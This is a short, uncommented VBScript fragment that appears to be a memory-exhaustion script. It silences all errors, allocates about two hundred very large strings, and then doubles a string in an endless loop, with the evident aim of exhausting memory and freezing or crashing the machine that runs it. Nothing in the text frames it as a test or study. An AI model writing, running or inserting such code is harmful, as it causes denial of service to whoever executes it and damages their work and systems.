On Error Resume Next
Dim a(200), i
For i = 0 To 200
  a(i) = String(268435455, "a")
Next
s = "x"
Do
  s = s & s
Loop
